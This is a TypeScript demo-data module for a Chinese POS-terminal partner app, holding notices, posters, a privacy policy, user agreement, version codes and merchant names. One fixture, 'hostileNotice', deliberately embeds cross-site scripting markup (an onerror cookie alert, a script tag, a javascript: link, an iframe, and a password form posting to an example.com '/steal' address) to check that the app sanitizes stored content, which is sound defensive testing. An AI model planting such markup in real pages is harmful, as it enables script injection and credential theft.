/** Fixed texts of the demo data set. */
import fs from 'node:fs';
import path from 'node:path';

export const banners = [1, 2, 3].map((n) => ({ imgsrc: `/static/quillo/img/banner/banner${n}.png`, sort: n }));

/** Three posters for each tab of the poster page: 0 海报, 1 邀好友, 2 日签海报. */
export const posters = (['poster', 'invite', 'daily'] as const).flatMap((name, type) =>
  [1, 2, 3].map((n) => ({ type, url: `/static/quillo/img/poster/${name}${n}.png`, sort: n })),
);

export const notices = [
  {
    title: '关于春节期间机具发货安排的通知',
    sub_title: '2月5日起暂停发货',
    content:
      '<p>各位合作伙伴：</p><p>春节期间物流停运，机具领用订单自2月5日起暂停发货，2月13日起恢复。请提前规划领用数量，确保商户正常展业。</p>',
  },
  {
    title: '电签POS激活返现政策调整',
    sub_title: '本月起执行',
    content: '<p>自本月1日起，电签POS首次激活且当月交易满1万元的，返现标准调整为每台80元，按月结算至团队收益钱包。</p>',
  },
  {
    title: '系统升级维护公告',
    sub_title: '周日凌晨2:00-4:00',
    content: '<p>为提升服务质量，系统将于本周日凌晨2:00至4:00进行升级维护，期间交易数据与收益展示可能延迟，敬请谅解。</p>',
  },
  {
    title: '提现到账时间说明',
    sub_title: 'T+1到账',
    content: '<p>工作日16:00前提交的提现申请当日审核，审核通过后T+1个工作日到账；节假日顺延。如有疑问请联系客服。</p>',
  },
];

/**
 * A notice as an operator's editor might paste it: a picture by its stored path, a web link, and
 * markup that must never run (script, event attribute, script link, frame, form). Stored
 * cleaned, like every article; the app cleans it again before it shows it.
 */
export const hostileNotice = {
  title: '新版机具领用流程说明',
  sub_title: '附操作图示',
  content: [
    '<p>领用流程已升级，请参照下图操作：</p>',
    '<p><img src="/static/quillo/img/banner/banner1.png" alt="领用流程" onerror="alert(document.cookie)"></p>',
    '<script>document.body.innerHTML = "hacked"</script>',
    '<p>详细说明请见<a href="https://www.example.com/quillo/guide">领用指南</a>。</p>',
    '<p><a href="javascript:alert(1)" onclick="alert(2)">点此领取补贴</a></p>',
    '<iframe src="https://www.example.com/"></iframe>',
    '<form action="https://www.example.com/steal"><input name="pwd" placeholder="请输入密码"></form>',
    '<p style="color:#c00">如有疑问请联系客服。</p>',
  ].join(''),
};

export const privacyPolicy = {
  title: '隐私政策',
  content: [
    '<h3>隐私政策</h3>',
    '<p>Quillo（以下简称“我们”）深知个人信息对您的重要性。我们将按照法律法规的要求，采取相应的安全保护措施保护您的个人信息。</p>',
    '<h4>一、我们收集的信息</h4>',
    '<p>1. 注册与登录：手机号码、登录密码（仅以加密形式保存）。</p>',
    '<p>2. 实名认证：姓名、身份证号码及证件照片，用于提现前的身份核验。</p>',
    '<p>3. 设备信息：设备标识、操作系统版本，用于保障账号安全。</p>',
    '<h4>二、我们如何使用信息</h4>',
    '<p>用于提供机具管理、业绩统计、收益结算与提现等服务；未经您同意，我们不会向第三方提供您的个人信息。</p>',
    '<h4>三、您的权利</h4>',
    '<p>您可以在“个人中心-设置”中查询、更正个人信息，或申请注销账号。</p>',
  ].join(''),
};

export const userAgreement = {
  title: '用户服务协议',
  content: [
    '<h3>用户服务协议</h3>',
    '<p>欢迎使用Quillo。在注册和使用本应用前，请您仔细阅读本协议全部内容。</p>',
    '<h4>一、服务内容</h4>',
    '<p>本应用为支付终端服务商的合作伙伴提供机具领用、划拨、业绩查询、收益结算等服务。</p>',
    '<h4>二、账号使用</h4>',
    '<p>您应妥善保管账号与密码，因您保管不善造成的损失由您自行承担。</p>',
    '<h4>三、收益与提现</h4>',
    '<p>收益按照平台公布的政策计算，提现需完成实名认证与电子签名。</p>',
  ].join(''),
};

/** The version code a build reports for a release (1.0.58 → 100058), as Android's build computes it. */
export function versionCode(release: string): number {
  const [major = 0, minor = 0, patch = 0] = release.split('.').map(Number);
  return major * 100000 + minor * 1000 + patch;
}

const release = (JSON.parse(fs.readFileSync(path.resolve(import.meta.dirname, '../../../package.json'), 'utf8')) as { version: string }).version;

/**
 * The demo offers no update: its entries name the app's own release, so a start shows no
 * "发现新版本" for a download that does not exist. The update flow has tests of its own.
 */
export const versions = [
  { device: 'Android', version: versionCode(release), download_lick: 'https://download.quillo.example/quillo.apk', upgrade_desc: '', force_upgrade: 0 },
  { device: 'IOS', version: versionCode(release), download_lick: 'https://download.quillo.example/ios', upgrade_desc: '', force_upgrade: 0 },
];

export const terminalTypes = [
  { name: '传统POS', snPrefix: 'QLT1' },
  { name: '电签POS', snPrefix: 'QLE5' },
  { name: '智能POS', snPrefix: 'QLS9' },
];

export const merchantNames = [
  '张记面馆', '便民超市', '老王水果店', '美佳美发', '鑫源五金', '小李烧烤', '家家乐便利店', '福满楼酒家', '晨光文具',
  '好运来烟酒', '绿源生鲜', '阿香米线', '锦绣服饰', '快修汽修', '丽人美甲', '康宁药房', '新世纪眼镜', '百味卤味', '蓝天洗衣',
  '金谷粮油', '幸福母婴', '乐享奶茶', '顺达手机维修', '一品茶行', '兴隆建材', '旺旺宠物店', '花样年华花店', '悦动健身',
];
